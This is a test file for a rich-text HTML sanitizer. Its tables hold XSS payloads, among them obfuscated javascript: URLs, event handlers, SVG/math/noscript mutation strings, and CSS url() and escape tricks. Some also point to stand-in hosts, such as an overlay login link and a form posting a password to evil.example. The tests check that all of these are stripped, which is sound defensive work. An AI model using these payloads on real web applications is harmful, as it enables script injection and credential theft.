import { describe, expect, it } from 'vitest'
import { toNodes, walkNodes, type RichTextNode } from './richtext'

function attrsOf(html: string, tag: string): Record<string, string> {
  let found: Record<string, string> = {}
  walkNodes(toNodes(html), (n: RichTextNode) => {
    if (n.name === tag) found = n.attrs ?? {}
  })
  return found
}

describe('rich-text addresses', () => {
  it.each([
    ['<a href="java\nscript:alert(1)">x</a>', 'a', 'href', undefined],
    ['<a href="  JavaScript:alert(1)">x</a>', 'a', 'href', undefined],
    ['<a href="jav&#x09;ascript:alert(1)">x</a>', 'a', 'href', undefined],
    ['<img src="vbscript:x">', 'img', 'src', undefined],
    ['<a href="https://club.example/a?b=1">x</a>', 'a', 'href', 'https://club.example/a?b=1'],
    ['<img src="/pic/a.png">', 'img', 'src', '/pic/a.png'],
    ['<img src="data:image/png;base64,AAAA">', 'img', 'src', 'data:image/png;base64,AAAA'],
    // A picture without words is decoration for a screen reader; its own words stay.
    ['<img src="/pic/a.png">', 'img', 'alt', ''],
    ['<img src="/pic/a.png" alt="入口平面图">', 'img', 'alt', '入口平面图'],
  ])('%s keeps %s[%s] as %s', (html, tag, attr, kept) => {
    expect(attrsOf(html, tag)[attr]).toBe(kept)
  })
})

const FORBIDDEN_TAGS = ['script', 'style', 'iframe', 'svg', 'math', 'object', 'embed', 'form', 'button', 'input', 'link', 'meta', 'base']
const PLACING = /(^|;)\s*(position|z-index|inset|top|left|right|bottom|transform|float)\s*:/i

/** Everything in a tree that could run, load or draw outside the view. */
function hazards(nodes: RichTextNode[]): string[] {
  const found: string[] = []
  walkNodes(nodes, (n) => {
    if (n.name && FORBIDDEN_TAGS.includes(n.name)) found.push(`<${n.name}>`)
    if (n.type === 'text' && /alert\(|onerror|<img/i.test(n.text ?? '')) found.push(`text ${n.text}`)
    for (const [k, v] of Object.entries(n.attrs ?? {})) {
      if (/^on/i.test(k)) found.push(`${n.name}[${k}]`)
      if (/javascript:/i.test(v)) found.push(`${n.name}[${k}]=${v}`)
      if (k === 'style' && (PLACING.test(v) || /url\(|expression\(/i.test(v))) found.push(`${n.name}[style]=${v}`)
    }
  })
  return found
}

function styleOf(html: string, tag: string): string | undefined {
  return attrsOf(html, tag).style
}

// The test DOM passes HTML through untouched (see tests/support/setup.ts): these tables show the
// walker holds the line alone; e2e/richtext.spec.ts runs the same kinds of payload through DOMPurify.
describe('hostile rich text', () => {
  // [case, markup, element whose style is checked, the style it keeps]
  it.each([
    ['an overlay link', '<a href="https://evil.example/" style="position:fixed; inset:0; z-index:99999; display:block; color:#fff; background-color:#c00">系统升级，请重新登录</a>', 'a', 'display: block; color: #fff; background-color: #c00'],
    ['placing by offsets and transform', '<p style="position:absolute;top:0;left:0;right:0;bottom:0;transform:scale(40);float:left;font-size:14px">x</p>', 'p', 'font-size: 14px'],
    ['a script address in a background', '<p style="background:url(javascript:alert(1));color:red">x</p>', 'p', 'color: red'],
    ['a remote background picture', '<div style="background-image: url(https://tracker.example/p.gif); border: 1px solid #ccc">x</div>', 'div', 'border: 1px solid #ccc'],
    ['a colour that hides an address', '<span style="color: red; background-color: image-set(url(//x.example/a.png) 1x)">x</span>', 'span', 'color: red'],
    ['an escaped address', '<span style="background-color:\\75 rl(//x.example/a.png); text-align:center">x</span>', 'span', 'text-align: center'],
    ['a comment splitting a word', '<span style="pos/**/ition:fixed; color: blue">x</span>', 'span', 'color: blue'],
    ['a display that floats a box out', '<div style="display: contents; padding: 4px">x</div>', 'div', 'padding: 4px'],
    ['nothing left', '<div style="position:fixed">x</div>', 'div', undefined],
  ])('%s: the style keeps only what may stay', (_case, html, tag, kept) => {
    expect(styleOf(html, tag)).toBe(kept)
    expect(hazards(toNodes(html))).toEqual([])
  })

  // [case, markup, text that must still show]
  it.each([
    ['a script element', '<p>正文</p><script>alert(1)</script>', '正文'],
    ['a script inside a table', '<table><tr><td>格<script>alert(1)</script></td></tr></table>', '格'],
    ['an error handler', '<p>图</p><img src="x" onerror="alert(1)"><p onclick="alert(1)" onmouseover="alert(2)">点</p>', '图点'],
    ['a handler in capitals', '<IMG SRC="/p.png" ONERROR="alert(1)"><b OnLoad="alert(1)">粗</b>', '粗'],
    ['an inline frame', '<p>前</p><iframe src="https://evil.example/" srcdoc="<script>alert(1)</script>"></iframe><p>后</p>', '前后'],
    ['a frame by data address', '<iframe src="data:text/html,<script>alert(1)</script>"></iframe>', ''],
    ['an svg mutation', '<svg><p><style><img src=x onerror=alert(1)></style></p></svg>', ''],
    ['an svg with a script link', '<svg><a xlink:href="javascript:alert(1)"><text x="0" y="20">点</text></a></svg>', ''],
    ['a math mutation', '<math><mtext><table><mglyph><style><img src=x onerror=alert(1)>', ''],
    ['a math link', '<math><mi xlink:href="javascript:alert(1)">x</mi></math>', ''],
    ['a noscript mutation', '<noscript><p title="</noscript><img src=x onerror=alert(1)>">', ''],
    ['a form that posts away', '<form action="https://evil.example/"><input name="pwd"><button>登录</button></form>', ''],
    ['a base that moves every address', '<base href="https://evil.example/"><a href="/x">链</a>', '链'],
    ['a style element', '<style>body{display:none}</style><p>文</p>', '文'],
    ['a node list with a handler', [{ name: 'img', attrs: { src: '/p.png', onerror: 'alert(1)' } }, { name: 'script', children: [{ type: 'text', text: 'alert(1)' }] }], ''],
  ])('%s: nothing can run or load', (_case, content, text) => {
    const tree = toNodes(content)
    expect(hazards(tree)).toEqual([])
    let shown = ''
    walkNodes(tree, (n) => {
      if (n.type === 'text') shown += n.text
    })
    expect(shown.trim()).toBe(text)
  })
})
